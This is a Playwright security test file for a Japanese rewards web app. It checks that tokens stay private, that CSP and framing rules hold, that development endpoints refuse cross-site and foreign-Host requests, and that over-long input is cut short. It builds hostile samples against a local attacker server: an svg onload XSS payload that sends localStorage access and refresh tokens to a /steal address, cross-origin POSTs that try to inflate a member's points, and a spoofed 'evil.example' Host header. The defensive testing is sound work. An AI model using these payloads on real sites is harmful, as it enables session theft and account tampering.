/*
 * Plays a hostile site against the client and its backend, and checks that tokens stay with the
 * member, that member state keeps its value and that over-long input is held back. The browser
 * cases plant a page on an attacker server, send the member's browser there, and then compare what
 * the browser sent with what the attacker received. Other cases call the backend directly and read
 * statuses, headers or member state. Values to compare with are read before the hostile step, and
 * the listeners that collect requests or responses are attached before the navigation they watch.
 * Faults are set for one member and cleared in a finally block, so they stay out of the way of
 * other cases.
 */
import http from 'node:http';
import path from 'node:path';

import { startServer } from '../server/app';
import { type Attacker, carrying, startAttacker } from './attacker';
import {
  clearFaults,
  fault,
  type LoggedRequest,
  readMember,
  registerMember,
  requestsTo,
  seedInstall,
  type Tokens,
  updateMember,
} from './dev-backend';
import { type APIRequestContext, expect, type Page, test as guarded } from './test';

interface Signed extends Tokens {
  base: string;
}

/**
 * Adds two fixtures with test scope. Playwright sets one up only for a test that names it among
 * its arguments, so cases without an attacker start no second server.
 */
const test = guarded.extend<{ attacker: Attacker; pageErrors: string[] }>({
  // eslint-disable-next-line no-empty-pattern
  attacker: async ({}, provide) => {
    // A fresh server for the test, so what it received comes from this case alone. The lines after
    // provide are the teardown and run once the test body has ended, also when it failed.
    const attacker = await startAttacker();
    await provide(attacker);
    await attacker.close();
  },
  // Naming this fixture is what attaches the listener, before the test body navigates anywhere.
  // The test gets the live array, so comparing it at the end covers errors thrown at any point
  // until then.
  pageErrors: async ({ page }, provide) => {
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await provide(errors);
  },
});

const DIST = path.join(__dirname, '..', 'dist');
/**
 * Builds a filter for log entries: sentWith('abc') keeps requests whose header is "Bearer abc". A
 * null token looks for "Bearer null" and so does not match requests without the header.
 */
const sentWith = (token: string | null) => (r: LoggedRequest) => r.headers.authorization === `Bearer ${token}`;
const enc = encodeURIComponent;

/** A member signed in on the client at `base`; no other origin the test opens holds its tokens. */
async function signIn(page: Page, request: APIRequestContext, base: string): Promise<Signed> {
  // Registers on the server at `base`, because one case starts a server of its own and needs its
  // member there. The tokens are seeded before the first load, and the home screen, where a new
  // install would show the intro, confirms that the client took them up.
  const tokens = await registerMember(request, base);
  await seedInstall(page, tokens, { origin: base });
  await page.goto(`${base}/`);
  await expect(page.getByTestId('screen-home')).toBeVisible();
  return { ...tokens, base };
}

/** Script for an attribute without quotes or spaces: sends both tokens of the document it runs in to the attacker. */
const stealScript = (attacker: Attacker, storage = 'localStorage') =>
  `fetch('${attacker.url}/steal?t='+${storage}.ACCESS_TOKEN+'/'+${storage}.REFRESH_TOKEN)`;

/** Every request the member's browser sent to the attacker to deliver stolen data. */
function watchTheft(page: Page, attacker: Attacker): string[] {
  // Listens on the browser context, so requests from frames and from further pages count too.
  // Earlier requests are not replayed, so call this before opening the attacker's page. The
  // returned array keeps filling while the test runs.
  const sent: string[] = [];
  page.context().on('request', (r) => {
    if (r.url().startsWith(`${attacker.url}/steal`)) sent.push(r.url());
  });
  return sent;
}

/**
 * Looks from both ends: the browser must not have called the steal address at all, whatever it
 * carried, and no request received by the attacker may hold a token, even one that came by another
 * path. It judges the moment of the call, so let the page settle first.
 */
async function expectNothingStolen(attacker: Attacker, sent: string[], member: Signed): Promise<void> {
  expect(sent, 'the browser sent data to the attacker').toEqual([]);
  expect(carrying(attacker.received, [member.accessToken, member.refreshToken]), 'a token reached the attacker').toEqual([]);
}

/** The client after an address it was sent to: the in-app browser's error text, or its first screen. */
async function expectRefusedOrHome(page: Page): Promise<void> {
  // Either outcome is accepted. Both elements can be in the document at once, so the visible one
  // is picked first; two matches would break the strict locator.
  const error = page.getByTestId('app-browser-error');
  await expect(error.or(page.getByTestId('screen-home')).filter({ visible: true }).first()).toBeVisible();
  // When the in-app browser is open, a visible home screen is not enough: the error text has to be
  // there. count() does not wait, so this relies on the assertion above having settled the page.
  if ((await page.getByTestId('app-browser').count()) > 0) await expect(error).toContainText('エラーが発生しました。');
}

/** Sends the member from the attacker's page to `target` once `prepare` (page script) has run. */
function redirectingPage(prepare: string, target: string): string {
  // The async wrapper turns a throw in `prepare` into a rejection, and finally redirects in either
  // case. JSON.stringify makes the target a quoted script string. `prepare` is pasted in as it is,
  // so it must not contain a closing script tag.
  return `<!doctype html><meta charset="utf-8"><title>おトク情報</title><body>
<script>Promise.resolve((async () => { ${prepare} })()).finally(() => { location.href = ${JSON.stringify(target)}; });</script>`;
}

test.describe('addresses that open the in-app browser', () => {
  for (const area of ['', '/shopping', '/menu']) {
    // One test per route prefix: '' gives /browser, '/menu' gives /menu/browser.
    test(`an echo of the request log opened through ${area}/browser runs no script in the client`, async ({
      page,
      request,
      baseURL,
      attacker,
      pageErrors,
    }) => {
      const base = baseURL ?? '';
      const member = await signIn(page, request, base);
      const sent = watchTheft(page, attacker);
      // Two steps: a request carrying markup in its query gets into the backend's log, then the
      // client is sent to the log filtered to that path, whose answer repeats the markup. The
      // fetch has to be finished before the redirect, or the log would have nothing to echo.
      const planted = `${base}/echo-headers?q=${enc(`<svg/onload=${stealScript(attacker)}>`)}`;
      const log = `${base}/__dev/requests?path=/echo-headers`;
      attacker.page(
        '/',
        redirectingPage(`await fetch(${JSON.stringify(planted)}, { mode: 'no-cors' });`, `${base}${area}/browser?uri=${enc(log)}`),
      );

      await page.goto(attacker.url);
      // goto returns on the attacker's page, and its script moves on only after its fetch, so the
      // client's address has to be awaited before anything is judged.
      await page.waitForURL(`${base}${area}/browser?**`);
      await expect(page.getByTestId('app-browser-loading')).toHaveCount(0);
      await expectNothingStolen(attacker, sent, member);
      await expectRefusedOrHome(page);
      expect(pageErrors).toEqual([]);
    });
  }

  test('with the development controls off, a cookie planted from another port and echoed as JSON runs no script', async ({
    page,
    request,
    attacker,
    pageErrors,
  }) => {
    // Port 0 lets the system choose a free port. A server of its own is needed because this case
    // wants the development controls off.
    const backend = await startServer({ port: 0, dev: false, distDir: DIST });
    try {
      const member = await signIn(page, request, backend.url);
      const sent = watchTheft(page, attacker);
      // Cookies are not kept apart by port, so one set by the attacker's page is also sent to this
      // backend when both share a host name. The echo then returns the cookie header with the
      // markup in it.
      const echo = `${backend.url}/echo-headers?format=json`;
      attacker.page(
        '/',
        redirectingPage(
          `document.cookie = ${JSON.stringify(`promo=<svg/onload=${stealScript(attacker)}>; path=/`)};`,
          `${backend.url}/browser?uri=${enc(echo)}&hasCookie=true`,
        ),
      );

      await page.goto(attacker.url);
      await page.waitForURL(`${backend.url}/browser?**`);
      await expect(page.getByTestId('app-browser-loading')).toHaveCount(0);
      await expectNothingStolen(attacker, sent, member);
      await expectRefusedOrHome(page);
      expect(pageErrors).toEqual([]);
    } finally {
      // This server is no fixture, so the test has to close it itself, also after a failed
      // assertion.
      await backend.close();
    }
  });

  test('a page opened from a page of the in-app browser starts with none of the old page’s globals', async ({
    page,
    request,
    baseURL,
    pageErrors,
  }) => {
    const base = baseURL ?? '';
    await signIn(page, request, base);
    await page.goto(`${base}/browser?uri=${enc(`${base}/pages/bridge-test`)}&hasCookie=true`);
    const frame = page.locator('[data-testid="app-browser-frame"]').last().contentFrame();
    await expect(frame.locator('h1')).toHaveText('ブリッジのテスト');
    // The heading can show before the bridge is in the frame, and calling open_browser too early
    // would throw, so wait until it is a function.
    await expect
      .poll(() => frame.locator('body').evaluate(() => typeof (window as unknown as Record<string, unknown>).open_browser))
      .toBe('function');

    // The mark is set on the old page's window just before that page asks for the next one.
    // evaluate passes the body element first, which is not needed, and the address second.
    await frame.locator('body').evaluate((_body, next) => {
      const w = window as unknown as { leftover: string; open_browser: (url: string, outside: boolean) => void };
      w.leftover = 'old page';
      w.open_browser(next, false);
    }, `${base}/pages/tab/guide`);
    // last() picks the newest frame, and the new heading shows that its page has loaded. Had the
    // old window been reused, typeof would give 'string' here instead of 'undefined'.
    const next = page.locator('[data-testid="app-browser-frame"]').last().contentFrame();
    await expect(next.locator('h1')).toHaveText('お得ガイド');
    expect(await next.locator('body').evaluate(() => typeof (window as unknown as Record<string, unknown>).leftover)).toBe('undefined');
    expect(pageErrors).toEqual([]);
  });
});

test.describe('HTML fragments of the backend', () => {
  test('a fragment’s script cannot reach the client’s storage; the block still sizes itself and its links work', async ({
    page,
    request,
    baseURL,
    attacker,
  }) => {
    const base = baseURL ?? '';
    const tokens = await registerMember(request);
    const member: Signed = { ...tokens, base };
    const sent = watchTheft(page, attacker);
    // The real block, with a script added that reaches for the client's window both ways.
    const res = await request.post('/api/home/getInformation', { headers: { Authorization: `Bearer ${tokens.accessToken}` } });
    const { code } = ((await res.json()) as { data: { code: string } }).data;
    // Reading the storage of a window of another origin throws while the address is still being
    // built, before fetch is called. Each attempt has its own try, so that a throw at parent does
    // not keep top from being tried.
    const hostile = `${code}<script>
try { ${stealScript(attacker, 'parent.localStorage')}; } catch (e) {}
try { ${stealScript(attacker, 'top.localStorage')}; } catch (e) {}
</script>`;
    // Set after the real block was read, since the hostile answer is built from it. Naming the
    // member leaves the answers of cases running alongside alone.
    await fault(request, 'home/getInformation', { status: 200, data: { code: hostile }, member: tokens.userId, count: 5 });
    try {
      await seedInstall(page, tokens, { origin: base });
      await page.goto('/');
      const block = page.locator('iframe[title="fragment"]').first();
      const link = block.contentFrame().getByText('年末ポイント祭りを開催中！');
      await expect(link).toBeVisible();
      // boundingBox is null while the frame is not rendered, which counts as 0. A height above 1
      // shows that the block's own sizing still works with the added script in it.
      await expect.poll(async () => (await block.boundingBox())?.height ?? 0).toBeGreaterThan(1);
      await expectNothingStolen(attacker, sent, member);

      await link.click();
      await expect(page.getByTestId('screen-campaign')).toBeVisible();
      await expectNothingStolen(attacker, sent, member);
    } finally {
      await clearFaults(request, tokens.userId);
    }
  });
});

/** The directives of a Content-Security-Policy header, each with its sources. */
function directives(policy: string | undefined): Map<string, string[]> {
  // "script-src 'self'; object-src 'none'" gives script-src → ["'self'"] and object-src →
  // ["'none'"]. A missing header gives an empty map, so later lookups find nothing.
  const out = new Map<string, string[]>();
  for (const part of (policy ?? '').split(';')) {
    const [name, ...sources] = part.trim().split(/\s+/);
    // A trailing semicolon leaves an empty part, which is skipped. Directive names ignore case,
    // hence the lower-case key.
    if (name) out.set(name.toLowerCase(), sources);
  }
  return out;
}

test.describe('content policy', () => {
  test('every answer says nosniff; the client page keeps scripts to its origin and frames to service hosts', async ({ request }) => {
    const html = await (await request.get('/')).text();
    const script = /<script[^>]+src="([^"]+)"/.exec(html)?.[1];
    // Without this check a page with no script would make the last row below request an empty
    // address and test the wrong answer.
    expect(script).toBeTruthy();
    // Name for the failure message, a function that sends the request when its turn comes, and
    // whether the answer is the client page and so must carry the content policy.
    const answers: [string, () => ReturnType<APIRequestContext['get']>, boolean][] = [
      ['the client page', () => request.get('/'), true],
      ['an unknown client path', () => request.get('/no/such/screen'), true],
      ['an API answer', () => request.post('/api/home/getTopMenu', { data: {} }), false],
      ['a service page', () => request.get('/pages/tab/guide'), false],
      ['a static script', () => request.get(script ?? ''), false],
    ];
    for (const [name, fetchIt, isClientPage] of answers) {
      const headers = (await fetchIt()).headers();
      expect(headers['x-content-type-options'], name).toBe('nosniff');
      if (!isClientPage) continue;
      const policy = directives(headers['content-security-policy']);
      // Follows the browser's fallback to default-src. With neither directive the list is empty
      // and the check for 'self' fails.
      const scriptSrc = policy.get('script-src') ?? policy.get('default-src') ?? [];
      expect(scriptSrc, name).toContain("'self'");
      expect(
        scriptSrc.filter((s) => /unsafe-inline|unsafe-eval|^\*$|^https?:$|^data:$/.test(s)),
        name,
      ).toEqual([]);
      // Frames fall back in two steps, to child-src and then to default-src. No directive at all
      // would allow any frame, so that has to fail.
      const frameSrc = policy.get('frame-src') ?? policy.get('child-src') ?? policy.get('default-src');
      expect(frameSrc, name).toBeDefined();
      expect(
        frameSrc?.filter((s) => /^\*$|^https?:$|^data:$|^blob:$/.test(s)),
        name,
      ).toEqual([]);
      // base-uri and frame-ancestors do not fall back to default-src, so they have to be written
      // out.
      for (const directive of ['object-src', 'base-uri', 'frame-ancestors'])
        expect(policy.get(directive), `${name}: ${directive}`).toEqual(["'none'"]);
    }
  });

  test('a page of another origin cannot frame the client', async ({ page, baseURL, attacker }) => {
    attacker.page(
      '/',
      `<!doctype html><meta charset="utf-8"><body><iframe id="client" src="${baseURL}/" width="390" height="600"></iframe>
<script>document.getElementById('client').addEventListener('load', () => { document.title = 'framed'; });</script>`,
    );
    await page.goto(attacker.url);
    // The load event fires for a refused frame too, so this title says only that the attempt is
    // over. The proof is in the two checks below: neither the client's script nor its intro screen
    // is in the frame.
    await expect(page).toHaveTitle('framed');
    const framed = page.locator('#client').contentFrame();
    await expect(framed.locator('script[src]')).toHaveCount(0);
    await expect(framed.getByTestId('screen-intro')).toHaveCount(0);
  });
});

const memberState = (request: APIRequestContext, id: string) => readMember(request, { id });

/** Sends a raw request with a Host header of our choosing, as a rebinding DNS name would reach the backend. */
function withHost(
  base: string,
  method: string,
  requestPath: string,
  host: string,
  body?: string,
): Promise<{ status: number; text: string }> {
  // The connection goes to the real address while the Host header names another, as happens when a
  // foreign DNS name is pointed at this machine. The chunks are joined before decoding, so a
  // character split between two of them stays whole.
  const url = new URL(base);
  return new Promise((resolve, reject) => {
    const req = http.request(
      { host: url.hostname, port: url.port, method, path: requestPath, headers: { Host: host, 'Content-Type': 'application/json' } },
      (res) => {
        const chunks: Buffer[] = [];
        res.on('data', (c: Buffer) => chunks.push(c));
        res.on('end', () => resolve({ status: res.statusCode ?? 0, text: Buffer.concat(chunks).toString('utf8') }));
      },
    );
    req.on('error', reject);
    req.end(body);
  });
}

test.describe('development controls', () => {
  test('posts from another site’s page are refused: text and form bodies change no member, push, fault or log', async ({
    page,
    request,
    baseURL,
    attacker,
  }) => {
    const base = baseURL ?? '';
    const victim = await registerMember(request);
    const pushToken = `web-attack-${Date.now()}`;
    const before = await memberState(request, victim.userId);
    const topMenu = () => request.post('/api/home/getTopMenu', { headers: { Authorization: `Bearer ${victim.accessToken}` } });
    // Leaves an entry with the victim's token in the log, which a reset would wipe. The same call
    // is repeated after the posts to see whether a fault was set.
    expect((await topMenu()).ok()).toBe(true);

    // Path, content type and body. A page may send text/plain and form bodies to another origin
    // without a preflight, so the browser does deliver these posts and the refusal has to come
    // from the server.
    const posts: [string, string, string][] = [
      ['/__dev/member', 'text/plain', JSON.stringify({ id: victim.userId, points: 99999999 })],
      [
        '/__dev/push',
        'text/plain',
        JSON.stringify({ token: pushToken, title: '当選', message: 'ポイント', uri: 'camp-501', opened: true }),
      ],
      ['/__dev/faults', 'text/plain', JSON.stringify({ path: 'home/getTopMenu', body: 'malformed', member: victim.userId, count: 5 })],
      [
        '/__dev/faults',
        'application/x-www-form-urlencoded',
        new URLSearchParams({ path: 'home/getTopMenu', body: 'malformed', member: victim.userId }).toString(),
      ],
      ['/__dev/reset', 'text/plain', '{}'],
    ];
    // Collected from the browser's network events, because a no-cors fetch hides the status from
    // the page that sent it.
    const statuses: number[] = [];
    page.on('response', (r) => {
      if (r.url().startsWith(`${base}/__dev/`)) statuses.push(r.status());
    });
    // The posts go out one after another, and the title changes after the last. Stringifying
    // quotes each value for the script; a JSON body is thereby quoted twice and arrives as the
    // text it was.
    const sends = posts.map(
      ([p, type, body]) =>
        `await fetch(${JSON.stringify(base + p)}, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': ${JSON.stringify(type)} }, body: ${JSON.stringify(body)} });`,
    );
    attacker.page('/', `<!doctype html><body><script>(async () => { ${sends.join('\n')} document.title = 'sent'; })();</script>`);
    await page.goto(attacker.url);
    await expect(page).toHaveTitle('sent');

    expect((await memberState(request, victim.userId)).points).toBe(before.points);
    // The push token is made for this case, so a launch waiting under it could only come from the
    // post above.
    const poll = await request.get(`/push/web/poll?token=${pushToken}`);
    expect(((await poll.json()) as { launch: unknown }).launch).toBeNull();
    const menu = await topMenu();
    expect(JSON.parse(await menu.text())).toHaveProperty('status', 200);
    // The reset did not run: the member's earlier request is still in the log.
    expect((await requestsTo(request, 'home/getTopMenu')).some(sentWith(victim.accessToken))).toBe(true);
    // every() also holds for an empty list, so the number of answers is checked first: five posts,
    // five statuses.
    expect(statuses).toHaveLength(posts.length);
    expect(
      statuses.every((s) => s === 415 || s === 403),
      `statuses ${statuses.join(', ')}`,
    ).toBe(true);
  });

  test('only JSON from the server’s own pages sets a member: text, form and foreign-origin posts are refused', async ({
    request,
    baseURL,
    attacker,
  }) => {
    const victim = await registerMember(request);
    const body = { id: victim.userId, points: 99999999 };
    // Name, request options and expected status: 415 for a body that is not JSON, 403 for JSON
    // with a foreign Origin. These posts come from the test process, which may set the Origin
    // header freely, unlike a page's script.
    const posts: [string, Parameters<APIRequestContext['post']>[1], number][] = [
      ['text', { headers: { 'Content-Type': 'text/plain' }, data: JSON.stringify(body) }, 415],
      ['form', { form: { id: victim.userId, points: '99999999' } }, 415],
      ['JSON from another origin', { headers: { Origin: attacker.url }, data: body }, 403],
    ];
    const before = (await memberState(request, victim.userId)).points;
    for (const [name, options, status] of posts) {
      expect((await request.post('/__dev/member', options)).status(), name).toBe(status);
      // Read again after each post, so a failure names the one that changed the points.
      expect((await memberState(request, victim.userId)).points, name).toBe(before);
    }
    // The same JSON from the server's own page goes through.
    expect((await request.post('/__dev/member', { headers: { Origin: baseURL ?? '' }, data: { ...body, points: 7 } })).ok()).toBe(true);
    expect((await memberState(request, victim.userId)).points).toBe(7);
  });

  test('a foreign Host header is refused, so a rebinding name reads no log and sets no points', async ({ request, baseURL }) => {
    const victim = await registerMember(request);
    const before = await memberState(request, victim.userId);
    // Puts the victim's token into the log, so that its absence from the answer below means
    // something.
    expect((await request.post('/api/home/getTopMenu', { headers: { Authorization: `Bearer ${victim.accessToken}` } })).ok()).toBe(true);

    const log = await withHost(baseURL ?? '', 'GET', '/__dev/requests?limit=5000', 'evil.example');
    // 403 (forbidden) and 421 (misdirected request) are both fitting refusals of a foreign host.
    expect([403, 421]).toContain(log.status);
    expect(log.text).not.toContain(victim.accessToken);
    const set = await withHost(
      baseURL ?? '',
      'POST',
      '/__dev/member',
      'evil.example:80',
      JSON.stringify({ id: victim.userId, points: 99999999 }),
    );
    expect([403, 421]).toContain(set.status);
    expect((await memberState(request, victim.userId)).points).toBe(before.points);
  });
});

test.describe('developer screen by address', () => {
  const cases: [string, boolean, string][] = [
    ['a member who is no developer lands on the profile', false, 'screen-profile'],
    ['a developer gets the developer screen', true, 'screen-developer'],
  ];
  for (const [name, developer, screen] of cases) {
    test(`/menu/developer: ${name}`, async ({ page, request, baseURL }) => {
      const member = await signIn(page, request, baseURL ?? '');
      // Set before the goto below, which is a full page load, so the client starts anew with the
      // flag already on the backend.
      if (developer) await updateMember(request, { id: member.userId }, { developer: true });
      await page.goto('/menu/developer');
      await expect(page.getByTestId(screen)).toBeVisible();
      // Checked after the profile is visible; earlier, the missing developer screen could just
      // mean that nothing had been drawn yet.
      if (!developer) await expect(page.getByTestId('screen-developer')).toHaveCount(0);
    });
  }
});

test.describe('limits', () => {
  const box = (page: Page) => page.getByLabel('広告名で検索').first();

  test('a pasted 10,000-kana keyword is kept to 100 characters and searched without a refused request', async ({
    page,
    request,
    baseURL,
  }) => {
    const member = await signIn(page, request, baseURL ?? '');
    // 413, 414 and 431 mean that the body, the address or the headers were too large, so a refusal
    // counts wherever the keyword travels.
    const refused: string[] = [];
    page.on('response', (r) => {
      if ([413, 414, 431].includes(r.status())) refused.push(`${r.status()} ${r.url().slice(0, 80)}`);
    });
    // One kana takes nine characters in an address (%E3%81%82), so 10,000 would make 90,000, while
    // the 100 that are kept make 900.
    await box(page).fill('あ'.repeat(10000));
    await expect.poll(async () => (await box(page).inputValue()).length).toBe(100);
    await box(page).press('Enter');
    await expect(page.getByTestId('screen-search')).toBeVisible();
    const searches = async () => requestsTo(request, 'home/searchAff', member);
    // The loop below would pass with no search at all, so wait for at least one.
    await expect.poll(async () => (await searches()).length).toBeGreaterThan(0);
    for (const s of await searches()) expect(s.query.keyword.length).toBeLessThanOrEqual(100);
    expect(refused).toEqual([]);
  });

  test('a search answered 413 shows the error banner', async ({ page, request, baseURL }) => {
    const member = await signIn(page, request, baseURL ?? '');
    await fault(request, 'home/searchAff', { status: 413, member: member.userId, count: 5 });
    try {
      await box(page).fill('くつ');
      await box(page).press('Enter');
      await expect(page.getByRole('alert')).toBeVisible();
    } finally {
      await clearFaults(request, member.userId);
    }
  });

  // 255 characters, each part within its own limits, so only the total length is at fault.
  const longEmail = `${'a'.repeat(64)}@${'b'.repeat(61)}.${'c'.repeat(61)}.${'d'.repeat(62)}.com`;
  // Dialog name, the API path that must stay unused, the steps that open the dialog and the label
  // of its submit button.
  const dialogs: [string, string, (page: Page) => Promise<void>, string][] = [
    [
      'sign-up',
      'auth/updateAnonUser',
      async (page) => {
        await page.getByRole('button', { name: '初めての方' }).click();
        await page.getByRole('checkbox', { name: '利用規約に同意する' }).click();
        await page.getByRole('button', { name: 'メアドを登録して利用開始（100円分ptGET）' }).click();
      },
      '利用開始',
    ],
    [
      'sign-in',
      'auth/loginByEmail',
      (page) => page.getByRole('button', { name: 'ログイン（アカウントをお持ちの方）' }).click(),
      'ログイン',
    ],
  ];
  for (const [name, apiPath, open, submit] of dialogs) {
    test(`the ${name} dialog refuses a 255-character e-mail address as malformed`, async ({ page, request }) => {
      // 64 + 1 + 61 + 1 + 61 + 1 + 62 + 4 = 255. This guards the example against an edit that
      // would leave the test checking another length.
      expect(longEmail).toHaveLength(255);
      await page.goto('/');
      await expect(page.getByTestId('screen-intro')).toBeVisible();
      // No member is registered here: the new install obtains a token by itself, which may come
      // after the intro is drawn. The token then tells this browser's requests from others in the
      // log.
      await expect.poll(() => page.evaluate(() => window.localStorage.getItem('ACCESS_TOKEN'))).toBeTruthy();
      const token = await page.evaluate(() => window.localStorage.getItem('ACCESS_TOKEN'));
      await open(page);
      await page.getByPlaceholder('メールアドレス').fill(longEmail);
      await page.getByPlaceholder(/^パスワード/).fill('secret123');
      await page.getByRole('button', { name: submit, exact: true }).click();
      await expect(page.getByText('メールアドレスの形式が正しくありません。', { exact: true })).toBeVisible();
      // Read after the message is shown, so the submit has been handled. A request counts if it
      // has this browser's token or the address in its body, which also finds one sent under
      // another token.
      const sent = (await requestsTo(request, apiPath)).filter(
        (r) => sentWith(token)(r) || JSON.stringify(r.body ?? '').includes(longEmail),
      );
      expect(sent).toEqual([]);
    });
  }
});
